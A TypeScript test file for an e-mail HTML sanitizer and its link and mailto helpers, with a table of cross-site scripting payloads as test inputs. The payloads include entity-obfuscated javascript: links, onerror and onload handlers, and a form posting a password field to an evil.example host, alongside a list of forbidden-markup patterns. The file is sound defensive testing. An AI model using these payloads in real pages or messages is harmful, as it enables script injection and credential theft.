/*
 * Checks how e-mail HTML is cleaned, through both the cleaned string and the parsed node tree.
 * Hostile bodies go through both: the string is matched against forbidden patterns, while the tree
 * is checked for its text and for the schemes of its links and pictures. Ordinary bodies then show
 * what must survive, so cleaning that strips too much fails as well. The link and mailto helpers
 * are tested directly with small tables. The cases share no changing state and can run in any
 * order.
 */
import {
  linksOf,
  parseEmailHtml,
  parseMailto,
  safeLink,
  sanitizeEmailHtml,
  textOf,
  type EmailNode,
} from './email_html';

// Markup that must never survive cleaning, whatever its case or spacing.
const FORBIDDEN = [
  /<\s*script/i,
  /<\s*style/i,
  /<\s*(iframe|frame|object|embed|applet|form|input|button|textarea|svg|math|meta|link|base)\b/i,
  /\son[a-z]+\s*=/i,
  /\sstyle\s*=/i,
  /\s(srcdoc|formaction|action|xlink:href|background)\s*=/i,
  /href\s*=\s*"?\s*(javascript|vbscript|data|file):/i,
  /src\s*=\s*"?\s*(javascript|data|file):/i,
];

/**
 * Flattens the tree in document order, each element ahead of its descendants; text nodes add
 * nothing. The tag list expected further down depends on this order.
 */
function allElements(nodes: EmailNode[]): Extract<EmailNode, { kind: 'element' }>[] {
  return nodes.flatMap((n) => (n.kind === 'element' ? [n, ...allElements(n.children)] : []));
}

describe('cleaning hostile e-mail bodies', () => {
  // Each row holds a label, the input and the exact text that must remain. Some inputs hide the
  // scheme: "&#x09;" decodes to a tab inside "javascript" and "&colon;" to its colon, so a check
  // on the raw attribute would miss them.
  it.each([
    ['script tag', '<p>Hi</p><script>alert(1)</script>', 'Hi'],
    ['script with odd case and spacing', '<ScRiPt >alert(document.cookie)</sCrIpT >ok', 'ok'],
    [
      'script split across a nested tag (left as harmless text)',
      '<scr<script>ipt>alert(1)</script>',
      '<script>alert(1)</scr',
    ],
    ['img onerror', '<img src=x onerror=alert(1)>text', 'text'],
    ['img onerror with a web source', '<img src="https://cdn.example.com/a.png" onerror="alert(1)">', ''],
    ['body onload', '<body onload="alert(1)">Welcome</body>', 'Welcome'],
    ['svg onload', '<svg onload=alert(1)><circle r=1 /></svg>after', 'after'],
    ['javascript: link', '<a href="javascript:alert(1)">click</a>', 'click'],
    ['javascript: link with entities', '<a href="jav&#x09;ascript&colon;alert(1)">x</a>', 'x'],
    ['javascript: link with a tab and capitals', '<a href="JaVa\tScRiPt:alert(1)">x</a>', 'x'],
    [
      'javascript: link with numeric entities',
      '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
      'x',
    ],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', 'x'],
    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', 'x'],
    ['data: image', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">', ''],
    ['iframe', '<iframe src="https://evil.example/"></iframe>Hello', 'Hello'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
    ['object and embed', '<object data="evil.swf"></object><embed src="evil.swf">fine', 'fine'],
    [
      'form posting elsewhere',
      '<form action="https://evil.example/steal"><input name=pw><button>Go</button></form>Hi',
      'Hi',
    ],
    ['button formaction', '<button formaction="javascript:alert(1)">x</button>y', 'y'],
    ['style tag overlaying the page', '<style>body{position:fixed;top:0}</style>Dear customer', 'Dear customer'],
    [
      'style attribute overlaying the page',
      '<div style="position:fixed;inset:0;z-index:9999;background:red">Pay now</div>',
      'Pay now',
    ],
    ['CSS expression and url', '<p style="background:url(javascript:alert(1));width:expression(alert(1))">p</p>', 'p'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">text', 'text'],
    [
      'base and link tags',
      '<base href="https://evil.example/"><link rel=stylesheet href="https://evil.example/x.css">t',
      't',
    ],
    ['event handler on an allowed tag', '<a href="https://ok.example" onmouseover="alert(1)">ok</a>', 'ok'],
    [
      'attribute breaking out of quotes',
      '<a href="https://ok.example/" title="x&quot; onclick=&quot;alert(1)">t</a>',
      't',
    ],
    ['comment hiding a script', '<!--<script>alert(1)</script>-->shown', 'shown'],
    ['unclosed tag', '<p>open <b>bold', 'open bold'],
    ['textarea swallowing the rest', '<textarea><script>alert(1)</script></textarea>end', 'end'],
  ])('%s', (_label, html, text) => {
    const clean = sanitizeEmailHtml(html);
    // The patterns scan the whole string, text and attribute values included. In the row with the
    // quoted title, escaping the quotes alone would still leave " onclick=" and fail. None has the
    // g flag, so no match position carries over between rows.
    for (const pattern of FORBIDDEN) expect(clean).not.toMatch(pattern);
    const nodes = parseEmailHtml(html);
    // Exact equality works both ways: script or style content leaking into the text fails, and so
    // does losing the words around a dropped tag.
    expect(textOf(nodes)).toBe(text);
    for (const el of allElements(nodes)) {
      // An element without an href is skipped, since a refused link may keep its text and lose
      // only its target. Allowing another scheme means extending this pattern.
      if (el.href) expect(el.href).toMatch(/^(https?:\/\/|mailto:|tel:)/i);
      // Narrower than for links: a picture may only come from a web address, so the bare "x" of
      // the first img row must not remain as a src.
      if (el.src) expect(el.src).toMatch(/^https?:\/\//i);
    }
  });
});

describe('what an e-mail keeps', () => {
  it('keeps formatting, links and pictures as a tree of known elements', () => {
    const nodes = parseEmailHtml(
      '<div><p>Hello <b>Ann</b> &amp; <i>Bob</i>,</p><p>See <a href="https://example.com/q?a=1&amp;b=2">the quote</a> ' +
        'or <a href="mailto:sales@example.com?subject=Quote">write</a>.<br>Call <a href="tel:+15550100">us</a></p>' +
        '<img src="https://cdn.example.com/logo.png" width="120" height="40" alt="Logo"><ul><li>one</li><li>two</li></ul></div>',
    );
    // Paragraphs, the line break and list items each leave one space between words, and the
    // picture's alt text is not part of the result.
    expect(textOf(nodes)).toBe('Hello Ann & Bob, See the quote or write. Call us one two');
    expect(linksOf(nodes)).toEqual([
      'https://example.com/q?a=1&b=2',
      'mailto:sales@example.com?subject=Quote',
      'tel:+15550100',
    ]);
    // Width and height must be numbers: the attribute "120" has to come out as 120, as a string
    // would not match.
    const img = allElements(nodes).find((e) => e.tag === 'img');
    expect(img).toMatchObject({ src: 'https://cdn.example.com/logo.png', width: 120, height: 40, alt: 'Logo' });
    expect(allElements(nodes).map((e) => e.tag)).toEqual([
      'div',
      'p',
      'b',
      'i',
      'p',
      'a',
      'a',
      'br',
      'a',
      'img',
      'ul',
      'li',
      'li',
    ]);
  });

  // A null body counts as empty, and text without markup becomes a single text node with no
  // wrapping element.
  it.each([
    ['', []],
    [null, []],
    ['plain text, no markup', [{ kind: 'text', text: 'plain text, no markup' }]],
  ])('%j gives %j', (html, nodes) => {
    expect(parseEmailHtml(html)).toEqual(nodes);
  });

  // A link needs an explicit accepted scheme, so "//evil.example/x" and "/relative" give null;
  // surrounding spaces are trimmed.
  it.each([
    ['https://example.com', 'https://example.com'],
    [' http://example.com/x ', 'http://example.com/x'],
    ['mailto:a@b.co', 'mailto:a@b.co'],
    ['tel:+1555', 'tel:+1555'],
    ['javascript:alert(1)', null],
    ['//evil.example/x', null],
    ['/relative', null],
    ['file:///etc/passwd', null],
    ['', null],
  ])('safeLink(%j) is %j', (href, out) => {
    expect(safeLink(href)).toBe(out);
  });
});

describe('mailto links', () => {
  // Scheme and "Subject" match in any case. "%40" becomes "@", but "+" stays a plus, as mailto
  // links do not use form encoding. A broken escape such as "%E0%A4%A" is kept as written instead
  // of throwing. A missing subject is null, a missing address "".
  it.each([
    ['mailto:ann@example.com', { to: 'ann@example.com', subject: null }],
    ['mailto:ann@example.com?subject=Hello%20there&body=Hi', { to: 'ann@example.com', subject: 'Hello there' }],
    ['MAILTO:ann%40example.com?Subject=A+B', { to: 'ann@example.com', subject: 'A+B' }],
    ['mailto:?subject=No%20address', { to: '', subject: 'No address' }],
    ['mailto:a@x.co,b@y.co', { to: 'a@x.co,b@y.co', subject: null }],
    ['mailto:bad%E0%A4%A@x.co?subject=%E0%A4%A', { to: 'bad%E0%A4%A@x.co', subject: '%E0%A4%A' }],
  ])('%s', (link, parsed) => {
    expect(parseMailto(link)).toEqual(parsed);
  });

  it('is null for other links', () => {
    // The link contains "mailto:" in its path, so the scheme has to be matched at the start only.
    expect(parseMailto('https://example.com/mailto:x')).toBeNull();
  });
});
